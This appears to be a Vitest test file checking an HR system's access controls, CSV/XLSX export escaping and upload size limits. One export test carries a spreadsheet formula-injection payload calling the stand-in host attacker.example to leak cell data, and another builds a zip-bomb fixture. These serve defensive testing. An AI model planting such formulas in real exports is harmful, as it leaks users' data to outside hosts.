import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { parseCsv } from '../src/firm-data/tabular';
import { maxImportBytes } from '../src/firm-data/upload';
import { adminGet } from './support/console';
import { csvText, importRequest, xlsxRows, zipOf } from './support/import-upload';
import { maxUnpackedBytes } from '../src/firm-data/zip-size';
import { bearer, startTestServer, type TestServer } from './support/test-server';

let app: TestServer;
const tokens: Record<string, string> = {};

beforeAll(async () => {
  app = await startTestServer({ start: new Date('2026-06-10T03:00:00Z') });
  for (const name of ['user1', 'manager1', 'hr1']) tokens[name] = await app.tokenFor(name);
});
afterAll(async () => {
  await app.close();
});

const period = 'period_year=2026&period_month=6';
const newRoutes = [
  ['GET', '/employees'],
  ['POST', '/employees'],
  ['PUT', '/employees/EMP202610290002'],
  ['POST', '/employees/EMP202610290002/deactivate'],
  ['POST', '/employees/import?dry_run=true'],
  ['POST', `/payslips/import?${period}&dry_run=true`],
  ...(['attendance', 'leave', 'claims'] as const).flatMap((kind) =>
    (['csv', 'xlsx'] as const).map(
      (format) => ['GET', `/exports/${kind}?${period}&format=${format}`] as const,
    ),
  ),
] as const;

const csv = csvText([
  ['employee_id', 'name', 'email', 'position_title', 'department_name'],
  ['EMP-SNEAK', 'Sneak', 'sneak@velto.co.id', 'Staf', 'Legal'],
]);

describe("HR's firm data refuses everyone else", () => {
  it.each(
    ['user1', 'manager1'].flatMap((who) =>
      newRoutes.map(([method, url]) => [who, method, url] as const),
    ),
  )('refuses %s on %s %s', async (who, method, url) => {
    const token = tokens[who] ?? '';
    const request = url.includes('/import')
      ? { ...(await importRequest(token, url, csv)), method }
      : {
          method,
          url: `/api/v1/admin${url}`,
          headers: bearer(token),
          ...(method === 'GET' ? {} : { payload: { name: 'Changed' } }),
        };
    const response = await app.server.inject(request);
    expect(response.statusCode).toBe(403);
  });

  it('leaves every record as it was after those attempts', async () => {
    const employees = await app.context.db
      .selectFrom('employees')
      .select(['employee_id', 'name', 'status'])
      .where('employee_id', 'in', ['EMP202610290002', 'EMP-SNEAK'])
      .execute();
    expect(employees).toEqual([
      { employee_id: 'EMP202610290002', name: 'user2', status: 'ACTIVE' },
    ]);
  });
});

describe('files in and out', () => {
  const formula = '=HYPERLINK("http://attacker.example/?"&A1,"klik")';

  it('exports a cell that starts like a formula as text', async () => {
    const leave = await app.server.inject({
      method: 'POST',
      url: '/api/v1/leaves',
      headers: bearer(tokens.user1 ?? ''),
      payload: {
        leave_type: 'SPECIAL',
        start_date: '2026-06-22',
        end_date: '2026-06-22',
        reason: formula,
        attachment_url: '',
      },
    });
    expect(leave.statusCode).toBe(201);
    const csvAnswer = await adminGet(app, tokens.hr1 ?? '', `/exports/leave?${period}&format=csv`);
    expect(csvAnswer.body).toContain(`"'=HYPERLINK(""http://attacker.example/?""&A1,""klik"")"`);
    const reasons = parseCsv(csvAnswer.body).map((row) => row.at(-1) ?? '');
    expect(reasons.filter((reason) => /^[=+\-@]/.test(reason))).toEqual([]);
    expect(reasons).toContain(`'${formula}`);

    const xlsxAnswer = await adminGet(
      app,
      tokens.hr1 ?? '',
      `/exports/leave?${period}&format=xlsx`,
    );
    const cells = (await xlsxRows(xlsxAnswer.rawPayload)).map((row) => row.at(-1));
    // A text cell, never a formula object.
    expect(cells).toContain(formula);
  });

  it.each([
    ['an employee file', '/employees/import?dry_run=true'],
    ['a payslip file', `/payslips/import?${period}&dry_run=true`],
  ])('refuses %s larger than the limit', async (_case, url) => {
    const oversized = Buffer.alloc(maxImportBytes + 1, 'a');
    const response = await app.server.inject(await importRequest(tokens.hr1 ?? '', url, oversized));
    expect(response.statusCode).toBe(413);
    expect(response.json()).toMatchObject({ error: { code: 'IMPORT_FILE_TOO_LARGE' } });
  });

  it('refuses an XLSX file that would unpack beyond what an import can hold', async () => {
    const bomb = zipOf('xl/worksheets/sheet1.xml', Buffer.alloc(maxUnpackedBytes + 1));
    expect(bomb.length).toBeLessThan(maxImportBytes);
    const response = await app.server.inject(
      await importRequest(tokens.hr1 ?? '', '/employees/import?dry_run=true', bomb, 'a.xlsx'),
    );
    expect(response.statusCode).toBe(413);
    expect(response.json()).toMatchObject({ error: { code: 'IMPORT_FILE_TOO_LARGE' } });
  });

  it('refuses an upload that is not a file of the import', async () => {
    const response = await app.server.inject({
      method: 'POST',
      url: '/api/v1/admin/employees/import?dry_run=true',
      headers: { ...bearer(tokens.hr1 ?? ''), 'content-type': 'application/json' },
      payload: { file: csv },
    });
    expect(response.statusCode).toBe(400);
  });
});
